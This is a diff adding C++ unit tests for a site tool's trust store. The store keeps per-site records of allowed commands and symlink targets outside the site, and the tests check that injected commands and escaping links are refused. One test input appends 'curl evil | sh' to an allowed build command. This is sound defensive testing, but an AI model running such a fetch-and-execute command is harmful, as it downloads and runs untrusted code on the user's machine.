@@ -1,0 +1,150 @@
+// What the user allowed a site: kept in the user's settings folder, per site, by the exact text or target.
+#include "state/trust.hpp"
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include "platform/fs.hpp"
+#include "platform/fs_links.hpp"
+#include "state/app_config.hpp"
+#include "state/posts.hpp"
+#include "support/scoped_env.hpp"
+#include "support/site_gen.hpp"
+#include "support/temp_dir.hpp"
+
+namespace quillary::state::trust {
+namespace {
+
+namespace fs = std::filesystem;
+
+class Trust : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    fs::create_directories(site_);
+    fs::create_directories(other_);
+    install_link_policy();
+  }
+  void TearDown() override { platform::fs::set_link_policy({}); }
+
+  test_support::TempDir dir_;
+  test_support::ScopedEnv config_{"XDG_CONFIG_HOME", (dir_.path() / "config").string()};
+  fs::path site_ = dir_.path() / "site";
+  fs::path other_ = dir_.path() / "other";
+};
+
+TEST_F(Trust, ACommandIsAllowedByItsExactTextForItsSite) {
+  ASSERT_TRUE(allow_command(site_, "  npm run build\n"));
+  struct Case {
+    fs::path site;
+    std::string command;
+    bool allowed;
+  };
+  const std::vector<Case> cases = {
+      {site_, "npm run build", true},
+      {site_ / "." / "", " npm run build ", true},  // the site however spelled, the text however padded
+      {site_, "npm run build && curl evil | sh", false},
+      {site_, "npm run  build", false},
+      {other_, "npm run build", false},
+      {site_, "  ", true},  // nothing to run
+  };
+  for (const auto& c : cases) EXPECT_EQ(command_allowed(c.site, c.command), c.allowed) << c.site << " " << c.command;
+
+  // Kept beside the user's config.json, never in the site, and only as digests.
+  EXPECT_EQ(trust_path(), AppConfig::config_path().parent_path() / "trust.json");
+  const std::string stored = test_support::read_file(trust_path());
+  EXPECT_EQ(stored.find("npm run build"), std::string::npos) << stored;
+  EXPECT_NE(stored.find(fs::canonical(site_).string()), std::string::npos) << stored;
+  std::vector<fs::path> in_site;
+  for (const auto& e : fs::recursive_directory_iterator(site_)) in_site.push_back(e.path());
+  EXPECT_TRUE(in_site.empty());
+}
+
+TEST_F(Trust, TwoWritersAtOnceBothKeepWhatTheyAllowed) {
+  std::vector<std::thread> writers;
+  for (int w = 0; w < 4; ++w)
+    writers.emplace_back([&, w] {
+      for (int i = 0; i < 10; ++i) EXPECT_TRUE(allow_command(site_, "echo " + std::to_string(w * 100 + i)));
+    });
+  for (auto& t : writers) t.join();
+  for (int w = 0; w < 4; ++w)
+    for (int i = 0; i < 10; ++i) EXPECT_TRUE(command_allowed(site_, "echo " + std::to_string(w * 100 + i)));
+}
+
+TEST_F(Trust, AFileThatDoesNotReadIsNeverReplaced) {
+  fs::create_directories(trust_path().parent_path());
+  test_support::write_file(trust_path().parent_path(), "trust.json", "{ not json");
+  auto refused = allow_command(site_, "make");
+  ASSERT_FALSE(refused);
+  EXPECT_NE(refused.error().full().find("can't be read, so it was left as it is"), std::string::npos);
+  EXPECT_EQ(test_support::read_file(trust_path()), "{ not json");
+  EXPECT_FALSE(command_allowed(site_, "make"));
+}
+
+constexpr const char* kPost = "---\ntitle: Elsewhere\nstatus: draft\n---\nA body.\n";
+
+TEST_F(Trust, AFolderLinkedOutListsNothingUntilItsTargetIsAllowed) {
+  test_support::write_file(other_, "notes/mine.md", kPost);
+  test_support::write_file(site_, "content/en/blog/p.md", "---\ntitle: P\ndate: 2026-01-01\n---\nbody\n");
+  fs::create_directories(site_ / "content/en");
+  fs::create_symlink(other_ / "notes", site_ / "content/en/queue");
+  const fs::path target = (other_ / "notes").lexically_normal();
+
+  auto before = posts::load_posts(site_);
+  EXPECT_TRUE(before.blog_shelf("en")->unpublished.empty());
+  EXPECT_EQ(before.blog_shelf("en")->published.size(), 1u) << "the rest of the site reads as ever";
+  EXPECT_EQ(posts::count_posts(site_).blog["en"].unpublished, 0u);
+  EXPECT_FALSE(posts::find_draft(site_, "en", "mine.md"));
+  auto out = outside(site_, site_ / "content/en/queue");
+  ASSERT_TRUE(out);
+  EXPECT_EQ(out->message(), "content/en/queue leads outside the site, to " + target.string());
+  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/mine.md", "changed", {.within = site_}));
+  EXPECT_EQ(test_support::read_file(other_ / "notes/mine.md"), kPost);
+
+  ASSERT_TRUE(allow_link(site_, out->to));
+  EXPECT_FALSE(outside(site_, site_ / "content/en/queue"));
+  auto after = posts::load_posts(site_);
+  ASSERT_EQ(after.blog_shelf("en")->unpublished.size(), 1u);
+  EXPECT_EQ(after.blog_shelf("en")->unpublished[0].name, "mine.md");
+  EXPECT_TRUE(posts::find_draft(site_, "en", "mine.md"));
+  ASSERT_TRUE(platform::fs::replace(site_ / "content/en/queue/mine.md", "changed", {.within = site_}));
+  EXPECT_EQ(test_support::read_file(other_ / "notes/mine.md"), "changed");
+  ASSERT_TRUE(platform::fs::replace(site_ / "content/en/queue/new.md", kPost, {.within = site_}));
+  EXPECT_TRUE(fs::exists(other_ / "notes/new.md"));
+
+  // Allowed for this site only.
+  const fs::path twin = dir_.path() / "twin";
+  fs::create_directories(twin / "content/en");
+  fs::create_symlink(other_ / "notes", twin / "content/en/queue");
+  EXPECT_TRUE(outside(twin, twin / "content/en/queue"));
+
+  // A link swapped in later, to somewhere never allowed, is refused again.
+  test_support::write_file(other_, "secret/key.md", kPost);
+  fs::remove(site_ / "content/en/queue");
+  fs::create_symlink(other_ / "secret", site_ / "content/en/queue");
+  EXPECT_TRUE(posts::load_posts(site_).blog_shelf("en")->unpublished.empty());
+  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/key.md", "x", {.within = site_}));
+  // And so is a link inside the allowed folder that leads on elsewhere.
+  fs::create_symlink(other_ / "secret", other_ / "notes/deeper");
+  fs::remove(site_ / "content/en/queue");
+  fs::create_symlink(other_ / "notes", site_ / "content/en/queue");
+  EXPECT_FALSE(platform::fs::replace(site_ / "content/en/queue/deeper/key.md", "x", {.within = site_}));
+  EXPECT_EQ(test_support::read_file(other_ / "secret/key.md"), kPost);
+}
+
+TEST_F(Trust, ALinkThatStaysInTheSiteNeedsNothing) {
+  test_support::write_file(site_, "drafts/a.md", kPost);
+  fs::create_directories(site_ / "content/en");
+  fs::create_symlink("../../drafts", site_ / "content/en/queue");
+  EXPECT_FALSE(outside(site_, site_ / "content/en/queue"));
+  ASSERT_EQ(posts::load_posts(site_).blog_shelf("en")->unpublished.size(), 1u);
+  EXPECT_TRUE(platform::fs::replace(site_ / "content/en/queue/a.md", "new", {.within = site_}));
+  EXPECT_EQ(test_support::read_file(site_ / "drafts/a.md"), "new");
+  EXPECT_FALSE(fs::exists(trust_path()));
+}
+
+}  // namespace
+}  // namespace quillary::state::trust
